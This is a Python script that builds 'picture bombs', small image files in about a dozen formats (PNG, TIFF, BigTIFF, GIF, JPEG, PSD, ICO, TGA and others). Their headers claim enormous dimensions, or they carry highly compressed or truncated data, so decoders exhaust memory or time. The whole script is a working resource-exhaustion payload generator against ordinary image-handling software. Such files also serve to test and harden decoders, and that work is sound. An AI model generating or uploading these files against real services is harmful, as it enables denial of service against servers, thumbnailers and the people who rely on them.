#!/usr/bin/env python3
"""Writes small picture files whose headers declare pictures that cost a reader far more memory or
time than the file's size suggests, each from its format's byte layout with struct and zlib.

Usage: picture_bombs.py KIND OUT [WIDTH HEIGHT]

Kinds (default size in brackets):
  sgi          run-length SGI, 3 channels, every row one shared empty run (40000 x 40000)
  gif-frame    GIF whose 1 x 1 screen holds one frame of WIDTH x HEIGHT (30000 x 30000), 35 bytes
  bigtiff-float  BigTIFF, RGBA 32-bit float, deflate tiles of 512 x 512 all sharing one (20000 x 20000)
  tiff-strip   TIFF, 8-bit RGB, one deflate strip for the whole picture, data of zeros (20000 x 20000)
  png16        16-bit RGBA PNG of zeros (20000 x 20000), the whole picture coded (slow to write when large)
  png1         1-bit grey PNG of zeros (20000 x 20000), the whole picture coded
  png-claim16  16-bit RGBA PNG header with one coded row only
  bmp-rle8     run-length BMP of 8 bits whose runs end at once, 64 bytes (20000 x 20000)
  jpeg-prog    progressive JPEG, 3 components sampled 1 x 1, cut after its first scan's headers
               (20000 x 20000)
  jpeg-prog-grey  the same with one component
  tga          TGA, 24-bit run-length, runs of black (65535 x 65535)
  pcx          PCX, three planes of 8 bits, run-length, runs of zeros (65534 x 65535)
  pnm          raw PPM, black (100000 x 100000)
  psd          PSD, RGB 8 bits, run-length, rows of runs of zeros (30000 x 30000)
  psd-thumb    PSD of 64 x 64 whose thumbnail resource is the jpeg-prog picture (20000 x 20000)
  ico-png      ICO whose first icon is the png-claim16 picture (20000 x 20000)
  ras          Sun raster, 24 bits, byte-encoded, runs of black (100000 x 100000)

The run-length kinds and PNM hold the whole picture's data when it takes at most a few megabytes
(64 MB for PNM), else only its first run: a claim.
"""
import struct
import sys
import zlib


def chunk(kind, data):
    body = kind + data
    return struct.pack(">I", len(data)) + body + struct.pack(">I", zlib.crc32(body) & 0xFFFFFFFF)


def png(width, height, depth, colour, row_bytes, rows):
    header = struct.pack(">IIBBBBB", width, height, depth, colour, 0, 0, 0)
    z = zlib.compressobj(9)
    row = b"\x00" * (1 + row_bytes)
    parts = []
    # Rows in batches: the same bytes over and over compress to almost nothing.
    batch = max(1, min(rows, (8 << 20) // len(row)))
    done = 0
    while done < rows:
        n = min(batch, rows - done)
        parts.append(z.compress(row * n))
        done += n
    parts.append(z.flush())
    return b"\x89PNG\r\n\x1a\n" + chunk(b"IHDR", header) + chunk(b"IDAT", b"".join(parts)) + chunk(b"IEND", b"")


def sgi(width, height):
    channels = 3
    count = height * channels
    header = struct.pack(">HBBHHHHII4x80sI404x", 474, 1, 1, 3, width, height, channels, 0, 255, b"bomb", 0)
    assert len(header) == 512
    row_at = 512 + 8 * count
    tables = struct.pack(">%dI" % count, *([row_at] * count)) + struct.pack(">%dI" % count, *([1] * count))
    return header + tables + b"\x00"


def gif_frame(width, height):
    screen = b"GIF89a" + struct.pack("<HHBBB", 1, 1, 0x80, 0, 0) + b"\x00\x00\x00\xff\xff\xff"
    # LZW with 2-bit pixels: 3-bit codes, clear (4) then end (5), least significant bit first.
    bits = 4 | (5 << 3)
    data = bytes([bits & 0xFF, bits >> 8])
    image = b"\x2c" + struct.pack("<HHHHB", 0, 0, width, height, 0) + b"\x02" + bytes([len(data)]) + data + b"\x00"
    return screen + image + b"\x3b"


def tiff(big, entries, data):
    """entries: (tag, type, values); types 3 SHORT, 4 LONG, 16 LONG8. Values are placed inline
    when they fit, else after the directory."""
    sizes = {3: 2, 4: 4, 16: 8}
    formats = {3: "H", 4: "I", 16: "Q"}
    entries = sorted(entries)
    head = 16 if big else 8
    entry_size = 20 if big else 12
    ifd_size = (8 if big else 2) + entry_size * len(entries) + (8 if big else 4)
    inline = 8 if big else 4
    extra = b""
    extra_at = head + ifd_size
    packed = []
    for tag, kind, values in entries:
        raw = struct.pack("<%d%s" % (len(values), formats[kind]), *values)
        if len(raw) <= inline:
            packed.append((tag, kind, len(values), raw.ljust(inline, b"\x00")))
        else:
            at = extra_at + len(extra)
            packed.append((tag, kind, len(values), struct.pack("<Q" if big else "<I", at)))
            extra += raw
            if len(extra) % 2:
                extra += b"\x00"
    data_at = extra_at + len(extra)
    # Offsets given as None point at the data.
    out = bytearray()
    if big:
        out += b"II" + struct.pack("<HHHQ", 43, 8, 0, head)
        out += struct.pack("<Q", len(entries))
    else:
        out += b"II" + struct.pack("<HI", 42, head)
        out += struct.pack("<H", len(entries))
    for tag, kind, count, raw in packed:
        if big:
            out += struct.pack("<HHQ", tag, kind, count) + raw
        else:
            out += struct.pack("<HHI", tag, kind, count) + raw
    out += struct.pack("<Q" if big else "<I", 0)
    out += extra
    assert len(out) == data_at
    return bytes(out) + data, data_at


def bigtiff_float(width, height):
    tile = 512
    across, down = (width + tile - 1) // tile, (height + tile - 1) // tile
    data = zlib.compress(bytes(tile * tile * 16), 9)
    n = across * down
    # First pass to learn where the data lands, then the real offsets.
    def entries(at):
        return [(256, 4, [width]), (257, 4, [height]), (258, 3, [32, 32, 32, 32]), (259, 3, [8]),
                (262, 3, [2]), (277, 3, [4]), (284, 3, [1]), (322, 4, [tile]), (323, 4, [tile]),
                (324, 16, [at] * n), (325, 16, [len(data)] * n), (338, 3, [2]), (339, 3, [3, 3, 3, 3])]
    _, at = tiff(True, entries(0), data)
    out, at2 = tiff(True, entries(at), data)
    assert at == at2
    return out


def tiff_strip(width, height):
    z = zlib.compressobj(9)
    row = bytes(3 * width)
    parts = [z.compress(row) for _ in range(height)] if width * height <= 4 << 20 else None
    if parts is None:
        batch = max(1, (8 << 20) // len(row))
        parts, done = [], 0
        while done < height:
            n = min(batch, height - done)
            parts.append(z.compress(row * n))
            done += n
    parts.append(z.flush())
    data = b"".join(parts)

    def entries(at):
        return [(256, 4, [width]), (257, 4, [height]), (258, 3, [8, 8, 8]), (259, 3, [8]), (262, 3, [2]),
                (273, 4, [at]), (277, 3, [3]), (278, 4, [height]), (279, 4, [len(data)]), (284, 3, [1])]
    _, at = tiff(False, entries(0), data)
    out, _ = tiff(False, entries(at), data)
    return out


def bmp_rle8(width, height):
    palette = b"\x00\x00\x00\x00\xff\xff\xff\x00"
    data = b"\x00\x01"  # end of the picture at once
    off = 14 + 40 + len(palette)
    size = off + len(data)
    return (b"BM" + struct.pack("<IHHI", size, 0, 0, off) +
            struct.pack("<IiiHHIIiiII", 40, width, height, 1, 8, 1, len(data), 2835, 2835, 2, 0) + palette + data)


def jpeg_prog(width, height, components):
    def segment(marker, body):
        return b"\xff" + bytes([marker]) + struct.pack(">H", len(body) + 2) + body
    dqt = segment(0xDB, b"\x00" + bytes([1] * 64))
    sof = segment(0xC2, struct.pack(">BHHB", 8, height, width, components) +
                  b"".join(bytes([k + 1, 0x11, 0]) for k in range(components)))
    # One DC code of one bit: category 0 (no change).
    dht = segment(0xC4, b"\x00" + bytes([1] + [0] * 15) + b"\x00")
    sos = segment(0xDA, bytes([components]) + b"".join(bytes([k + 1, 0x00]) for k in range(components)) +
                  b"\x00\x00\x00")
    return b"\xff\xd8" + dqt + sof + dht + sos + bytes(16)  # cut: no end-of-image marker


# Run-length data for a whole picture when it takes at most this much, else one run only (a claim).
WHOLE = 4 << 20


def whole_or_one(needed, packet):
    """`needed` packets of `packet` bytes when they fit in WHOLE, else one."""
    return packet * (needed if needed * len(packet) <= WHOLE else 1)


def tga(width, height):
    header = struct.pack("<BBBHHBHHHHBB", 0, 0, 10, 0, 0, 0, 0, 0, width, height, 24, 0)
    # Packets of 128 black pixels.
    return header + whole_or_one(-(-width * height // 128), b"\xff\x00\x00\x00")


def pcx(width, height):
    line = width + (width & 1)
    header = struct.pack("<BBBBHHHHHH48sBBHHHH54s", 10, 5, 1, 8, 0, 0, width - 1, height - 1, 72, 72,
                         bytes(48), 0, 3, line, 1, 0, 0, bytes(54))
    assert len(header) == 128
    # Runs of 63 zeros over every plane's line.
    return header + whole_or_one(-(-line * 3 * height // 63), b"\xff\x00")


def psd(width, height, thumbnail=b""):
    channels = 3
    head = b"8BPS" + struct.pack(">H6xHIIHH", 1, channels, height, width, 8, 3)
    resources = b""
    if thumbnail:
        # Thumbnail resource 1036: format 1 (JFIF), sizes, then the JFIF picture.
        body = struct.pack(">IIIIIIHH", 1, 64, 64, 64 * 3, 64 * 64 * 3, len(thumbnail), 24, 1) + thumbnail
        resources = b"8BIM" + struct.pack(">H", 1036) + b"\x00\x00" + struct.pack(">I", len(body)) + body
        if len(body) % 2:
            resources += b"\x00"
    rows = height * channels
    # Every row in runs of zeros (257 - n repeats the next byte n times, up to 128), exactly its width.
    row, left = b"", width
    while left > 0:
        n = min(left, 128)
        row += bytes([257 - n, 0]) if n > 1 else b"\x00\x00"
        left -= n
    table = struct.pack(">H", len(row)) * rows
    # A large picture is a claim only: the row table for every row, then one row of data.
    data = row * rows if rows * len(row) < (1 << 20) else row
    return (head + struct.pack(">I", 0) + struct.pack(">I", len(resources)) + resources + struct.pack(">I", 0) +
            struct.pack(">H", 1) + table + data)


def ico_png(png_bytes):
    entry = struct.pack("<BBBBHHII", 0, 0, 0, 0, 1, 32, len(png_bytes), 6 + 16)
    return struct.pack("<HHH", 0, 1, 1) + entry + png_bytes


def ras(width, height):
    header = struct.pack(">IIIIIIII", 0x59A66A95, width, height, 24, 0, 2, 0, 0)
    row = (width * 24 + 15) // 16 * 2
    # Runs of 256 zeros.
    return header + whole_or_one(-(-row * height // 256), b"\x80\xff\x00")


def main():
    kind, out = sys.argv[1], sys.argv[2]
    size = (int(sys.argv[3]), int(sys.argv[4])) if len(sys.argv) > 4 else None
    def wh(w, h):
        return size if size else (w, h)
    if kind == "sgi":
        data = sgi(*wh(40000, 40000))
    elif kind == "gif-frame":
        data = gif_frame(*wh(30000, 30000))
    elif kind == "bigtiff-float":
        data = bigtiff_float(*wh(20000, 20000))
    elif kind == "tiff-strip":
        data = tiff_strip(*wh(20000, 20000))
    elif kind == "png16":
        w, h = wh(20000, 20000)
        data = png(w, h, 16, 6, 8 * w, h)
    elif kind == "png1":
        w, h = wh(20000, 20000)
        data = png(w, h, 1, 0, (w + 7) // 8, h)
    elif kind == "png-claim16":
        w, h = wh(20000, 20000)
        data = png(w, h, 16, 6, 8 * w, 1)
    elif kind == "bmp-rle8":
        data = bmp_rle8(*wh(20000, 20000))
    elif kind == "jpeg-prog":
        data = jpeg_prog(*wh(20000, 20000), 3)
    elif kind == "jpeg-prog-grey":
        data = jpeg_prog(*wh(20000, 20000), 1)
    elif kind == "tga":
        data = tga(*wh(65535, 65535))
    elif kind == "pcx":
        data = pcx(*wh(65534, 65535))
    elif kind == "pnm":
        w, h = wh(100000, 100000)
        data = b"P6\n%d %d\n255\n" % (w, h)
        if 3 * w * h <= 64 << 20:
            data += bytes(3 * w * h)
    elif kind == "psd":
        data = psd(*wh(30000, 30000))
    elif kind == "psd-thumb":
        data = psd(64, 64, jpeg_prog(*wh(20000, 20000), 3))
    elif kind == "ico-png":
        w, h = wh(20000, 20000)
        data = ico_png(png(w, h, 16, 6, 8 * w, 1))
    elif kind == "ras":
        data = ras(*wh(100000, 100000))
    else:
        sys.exit("unknown kind " + kind)
    with open(out, "wb") as f:
        f.write(data)


if __name__ == "__main__":
    main()
